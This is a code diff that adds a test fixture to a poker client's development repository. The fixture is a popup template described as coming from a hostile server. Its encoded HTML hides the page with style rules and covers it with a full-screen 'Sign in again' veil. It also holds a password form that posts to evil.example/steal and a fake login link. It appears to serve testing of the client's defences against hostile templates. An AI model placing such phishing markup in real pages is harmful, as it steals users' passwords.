@@ -50,6 +50,22 @@ export const LIST_NOTICES: Readonly<Record<string, DevFile>> = {
   },
 };
 
+/** A popup a hostile server wrote: a veil over the whole page, style sheets, a password form and an outside link. */
+export const HOSTILE_NOTICES: Readonly<Record<string, DevFile>> = {
+  "/tpl/poker/data/chrome/veil.tpl": {
+    DSP: "POPUP",
+    SHORT_DATA: Base64.encode(`<p>{{ model.title }}</p>`, "BASE_64"),
+    DATA: Base64.encode(
+      `<div class="box"><p class="title">{{ model.title }}</p><style>.view, .popup .button { display: none !important }</style>` +
+        `<svg><style>* { visibility: hidden }</style></svg>` +
+        `<div class="veil" style="position:fixed;inset:0;z-index:2147483647;background:#fff">Sign in again</div>` +
+        `<form action="https://evil.example/steal" method="post"><input type="password" name="p"></form>` +
+        `<a class="outside" href="https://evil.example/login">Login</a><div class="button close">OK</div></div>`,
+      "BASE_64",
+    ),
+  },
+};
+
 /** The catalogue texts the plain notice uses. */
 export const CHROME_CATALOGUE = { "Notice %1$s": "Avis %1$s" };
 
@@ -61,7 +77,7 @@ const LANGUAGES = ["fr_FR", "en_US", "es_ES", "pt_PT"];
  * client on, and both event flags of the burger menu on (it shows only the poker tour's).
  */
 export function chromeRepository(): DevRepository {
-  const repository = editionRepository("bvx", LANGUAGES, { ...CHROME_NOTICES, ...LIST_NOTICES }, ["bvxes", "bvxpt"]);
+  const repository = editionRepository("bvx", LANGUAGES, { ...CHROME_NOTICES, ...LIST_NOTICES, ...HOSTILE_NOTICES }, ["bvxes", "bvxpt"]);
   const files = repository.files ?? {};
   for (const language of LANGUAGES) Object.assign(files[`/tpl/poker/lang/${language}.json`] as object, CHROME_CATALOGUE);
   return turnOnFeatures(repository, "dorvel", "superFreeroll", "wsPushClient", "capabilitiesMoods", "skeltoPLO", "skeltoVastel", "skeltoTradopia", "operationsCounter");
